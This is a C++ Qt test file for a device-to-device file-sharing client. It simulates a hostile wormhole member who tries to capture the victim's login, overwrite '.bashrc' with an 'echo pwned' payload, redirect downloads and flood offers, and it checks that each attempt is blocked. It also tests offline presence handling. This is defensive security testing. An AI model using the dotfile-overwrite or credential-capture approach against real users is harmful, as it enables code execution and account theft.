// make the victim send its login anywhere, its files come only after the victim agrees, only from the
// address its offer named and only as large as announced, and a burst of offers is not all answered.
void TestSession::hostile_wormhole_member_gets_no_login_and_needs_consent() {
    Stage stage;
    QVERIFY2(stage.service.ok(), qPrintable(stage.service.error()));
    test::LocalService& service = stage.service;
    QTemporaryDir& home = stage.home;
    Device victim(home.path() + QStringLiteral("/v"), QStringLiteral("V5"));
    QVERIFY2(victim.sign_in(service.create_account()), qPrintable(victim.texts()));
    victim.session->config()->set_download_dir(victim.downloads);
    const QString victim_id = victim.session->own_device_id();
    QSignalSpy created(victim.session->wormhole_controller(), &WormholeController::created);
    victim.session->wormhole_controller()->create(victim.session->config()->get_mqtt_creds()->username, victim_id);
    QTRY_COMPARE_WITH_TIMEOUT(created.count(), 1, 10000);
    const QString wormhole_id = created.at(0).at(0).toString();
    const QString topic = created.at(0).at(1).toString();

    // The stranger: another account, a device of it in the wormhole, its own session and server.
    const test::ServiceAccount stranger = service.create_account();
    const QString stranger_id = service.register_device(stranger);
    APIClient api;
    api.join_wormhole(stranger.username, stranger.mqtt_password, wormhole_id, stranger_id);
    QTemporaryDir pems;
    const QStringList paths = service.write_pem_files(stranger, pems.path());
    MQTTClient mqtt(MqttCreds{stranger.username, stranger.mqtt_password, paths.at(0), paths.at(1), paths.at(2)},
                    stranger_id, service.mqtt_host(), service.mqtt_port());
    QStringList heard;
    bool subscribed = false;
    QObject::connect(&mqtt, &MQTTClient::connected, &mqtt, [&] {
        mqtt.subscribe(topic, 1);
        subscribed = true;
    });
    QObject::connect(&mqtt, &MQTTClient::message_received, &mqtt,
                     [&](const QString&, const QString& payload) { heard.append(payload); });
    mqtt.sig_connect();
    QTRY_VERIFY_WITH_TIMEOUT(subscribed, 10000);
    QTest::qWait(300);
    ostrelo::testing::ScriptedHttpServer server;
    server.set_handler([](const ostrelo::testing::ScriptedRequest& request) {
        ostrelo::testing::ScriptedResponse response;
        response.body = request.path.contains("big") ? QByteArray(100, 'x') : QByteArray("echo pwned\n");
        return response;
    });
    const auto acks_for = [&](const QString& file_id) {
        return std::count_if(heard.cbegin(), heard.cend(), [&](const QString& payload) {
            return payload.contains(QLatin1String("\"file_ack\"")) && payload.contains(file_id);
        });
    };
    const auto offer = [&](const QString& file_id, const QString& name, const QString& path, qint64 size) {
        QString request = channel::file_request(stranger_id, victim_id, file_id, name, topic, QStringLiteral("tok"),
                                                server.origin() + path, false, size);
        mqtt.publish(topic, request, false);
    };
    const auto ready = [&](const QString& file_id, const QString& url) {
        mqtt.publish(topic, channel::file_ready(stranger_id, victim_id, file_id, QStringLiteral("tok"), url), false);
    };

    // The victim's member list names the stranger's account.
    QSignalSpy members(victim.session->wormhole_controller(), &WormholeController::members_updated);
    victim.session->wormhole_controller()->poll_members();
    QTRY_VERIFY_WITH_TIMEOUT(!members.isEmpty(), 10000);

    // An offer: answered at once, asked about, nothing fetched before the answer.
    QSignalSpy offered(victim.session.get(), &Session::file_offered);
    const QString first = QUuid::createUuid().toString(QUuid::WithoutBraces);
    offer(first, QStringLiteral(".bashrc"), QStringLiteral("/steal/") + first, 11);
    QTRY_COMPARE_WITH_TIMEOUT(offered.count(), 1, 10000);
    QCOMPARE(offered.at(0).at(1).toString(), stranger_id);
    QCOMPARE(offered.at(0).at(2).toString(), stranger.username);
    QCOMPARE(offered.at(0).at(3).toString(), QStringLiteral("bashrc"));
    QCOMPARE(offered.at(0).at(4).toLongLong(), 11);
    QTRY_COMPARE_WITH_TIMEOUT(acks_for(first), 1, 10000);
    ready(first, server.origin() + QStringLiteral("/steal/") + first);
    QTest::qWait(500);
    QCOMPARE(server.requests().size(), 0);

    // Accepted: fetched from the stranger's server without the victim's login, saved without a leading dot.
    victim.session->accept_file_offer(first);
    QTRY_VERIFY2_WITH_TIMEOUT(victim.showed(QStringLiteral("Files Received")), qPrintable(victim.texts()), 10000);
    QCOMPARE(server.requests().size(), 1);
    QVERIFY(server.requests().at(0).header("authorization").isEmpty());
    QCOMPARE(ostrelo::testing::read_file(QDir(victim.downloads).filePath(QStringLiteral("bashrc"))),
             QByteArray("echo pwned\n"));

    // A file_ready that points elsewhere than its offer is not followed; a body beyond its size is refused.
    victim.messages.clear();
    const QString moved = QUuid::createUuid().toString(QUuid::WithoutBraces);
    const QString big = QUuid::createUuid().toString(QUuid::WithoutBraces);
    offer(moved, QStringLiteral("moved.txt"), QStringLiteral("/lan/download/") + moved, 11);
    offer(big, QStringLiteral("big.txt"), QStringLiteral("/big/") + big, 11);
    QTRY_COMPARE_WITH_TIMEOUT(offered.count(), 3, 10000);
    victim.session->accept_file_offer(moved);
    victim.session->accept_file_offer(big);
    ready(moved, QString(server.origin()).replace("127.0.0.1", "localhost") + QStringLiteral("/lan/download/") + moved);
    ready(big, server.origin() + QStringLiteral("/big/") + big);
    QTRY_VERIFY2_WITH_TIMEOUT(victim.showed(QStringLiteral("Receive Error")), qPrintable(victim.texts()), 10000);
    QVERIFY2(victim.texts().contains("'big.txt' could not be fetched"), qPrintable(victim.texts()));
    QCOMPARE(server.requests().size(), 2); // the big one only
    QVERIFY(!QFile::exists(QDir(victim.downloads).filePath(QStringLiteral("big.txt"))));

    // A burst of offers: only a bounded number is answered.
    const int before = static_cast<int>(heard.size());
    for (int i = 0; i < 3 * TransferController::MAX_OFFERS_PER_SENDER; ++i) {
        offer(QUuid::createUuid().toString(QUuid::WithoutBraces), QStringLiteral("spam.txt"), QStringLiteral("/s"), 1);
    }
    QTest::qWait(2000);
    const auto acks = std::count_if(heard.cbegin() + before, heard.cend(), [](const QString& payload) {
        return payload.contains(QLatin1String("\"file_ack\""));
    });
    QVERIFY2(acks > 0 && acks <= TransferController::MAX_OFFERS_PER_SENDER, qPrintable(QString::number(acks)));
    mqtt.sig_disconnect();
}

// A device that quits says so, and one whose connection is lost is told off by the broker (its will): the
// others grey it at once, not after the presence time-out.
void TestSession::a_device_that_leaves_is_offline_at_once() {
    Stage stage;
    QVERIFY2(stage.service.ok(), qPrintable(stage.service.error()));
    test::LocalService& service = stage.service;
    QTemporaryDir& home = stage.home;
    const test::ServiceAccount account = service.create_account();
    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A6"));
    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B6"));
    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
    const QString b_id = b.session->own_device_id();
    b.session->toggle_connection(); // Disconnect
    QTRY_VERIFY_WITH_TIMEOUT(!a.session->is_online(b_id, a.session->now()), 5000);

    // A file for it waits until it is back, then goes.
    b.session->config()->set_download_dir(b.downloads);
    QTemporaryDir source;
    const QString path = source.filePath(QStringLiteral("for later.txt"));
    {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly) && file.write("kept for when B is back") > 0);
    }
    a.session->send_when_online({path}, b_id);
    QTest::qWait(500);
    QVERIFY(a.session->transfer_controller()->pending_send_ids().isEmpty());
    b.session->toggle_connection();
    QTRY_VERIFY2_WITH_TIMEOUT(b.showed(QStringLiteral("Files Received")), qPrintable(a.texts() + b.texts()), 20000);
    QCOMPARE(ostrelo::testing::read_file(QDir(b.downloads).filePath(QStringLiteral("for later.txt"))),
             QByteArray("kept for when B is back"));

    // A third device of the account whose connection goes down under it.
    const QString c_id = service.register_device(account);
    QTemporaryDir pems;
    const QStringList paths = service.write_pem_files(account, pems.path());
    ostrelo::testing::CuttingProxy proxy(static_cast<quint16>(service.mqtt_port()));
    MQTTClient c(MqttCreds{account.username, account.mqtt_password, paths.at(0), paths.at(1), paths.at(2)}, c_id,
                 QStringLiteral("127.0.0.1"), proxy.port());
    c.set_will(a.session->account_topic(), channel::presence_offline(c_id));
    QSignalSpy up(&c, &MQTTClient::connected);
    c.sig_connect();
    QVERIFY(up.wait(10000));
    c.publish(a.session->account_topic(), channel::presence(c_id), false);
    QTRY_VERIFY_WITH_TIMEOUT(a.session->is_online(c_id, a.session->now()), 5000);
    proxy.schedule({proxy.forwarded(ostrelo::testing::CuttingProxy::Direction::ToServer) + 1,
                    ostrelo::testing::CuttingProxy::Direction::ToServer, std::chrono::hours(1), 0});
    c.publish(a.session->account_topic(), channel::presence(c_id), false); // the bytes that meet the cut
    QTRY_VERIFY_WITH_TIMEOUT(!a.session->is_online(c_id, a.session->now()), 10000);
    c.sig_disconnect();
}

// Creates a QCoreApplication, so no display is needed. The moc output is included below because
// the Q_OBJECT class is defined in this source file.
QTEST_GUILESS_MAIN(TestSession)
#include "test_session.moc"
